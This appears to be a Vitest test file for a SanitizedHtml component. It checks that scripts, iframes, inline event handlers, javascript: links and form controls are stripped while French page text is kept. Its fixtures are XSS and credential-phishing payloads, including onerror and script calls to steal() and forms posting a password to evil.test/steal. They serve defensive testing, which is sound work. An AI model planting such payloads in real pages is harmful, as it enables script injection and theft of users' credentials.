/*
 * Mounts SanitizedHtml and inspects the DOM it leaves, once for scripts and event handlers and
 * once per kind of form control. The sanitiser arrives through a lazy import and the box stays
 * empty until then, so each test first awaits a visible piece of text and only then reads the DOM
 * synchronously.
 */
import { describe, expect, it } from 'vitest';
import { renderWidget } from './widget_test_utils';
import { SanitizedHtml } from './sanitized_html';

describe('SanitizedHtml', () => {
  it('keeps the content and drops what would run', async () => {
    const html =
      '<h2>Livraison</h2><p onclick="steal()">Offerte dès 49 €<img src="x" onerror="steal()"></p>' +
      '<script>steal()</script><a href="javascript:steal()">Conditions</a><iframe src="https://evil.test"></iframe>';
    const screen = await renderWidget(<SanitizedHtml html={html} />);
    await expect.element(screen.getByRole('heading', { name: 'Livraison' })).toBeVisible();
    const root = document.querySelector('main > div')!;
    expect(root.querySelector('script, iframe')).toBeNull();
    // Searched as text because the handlers sit on a paragraph and an image and the script address
    // on a link, not on the tags ruled out above.
    expect(root.innerHTML).not.toMatch(/onclick|onerror|javascript:/);
    expect(root.textContent).toContain('Offerte dès 49 €');
  });

  it.each([
    ['a form posting elsewhere', '<form action="https://evil.test/steal" method="post"><p>Votre compte</p></form>'],
    ['a password field', '<p>Votre compte</p><input type="password" name="pw"><input type="submit" value="OK">'],
    ['a button', '<p>Votre compte</p><button formaction="https://evil.test/steal">Valider</button>'],
    ['a list and a text area', '<p>Votre compte</p><select><option>Oui</option></select><textarea>Avis</textarea>'],
    ['a field set', '<fieldset><legend>Identité</legend><p>Votre compte</p></fieldset>'],
  ])('takes out %s, keeping the text', async (_what, html) => {
    const screen = await renderWidget(<SanitizedHtml html={html} />);
    await expect.element(screen.getByText('Votre compte')).toBeVisible();
    const root = document.querySelector('main > div')!;
    // Checks that the wrappers go, while the awaited text shows that content nested in a form or
    // fieldset survives them.
    expect(root.querySelector('form, input, button, select, option, textarea, fieldset, legend')).toBeNull();
    expect(root.innerHTML).not.toMatch(/evil\.test|formaction|action=/);
  });
});
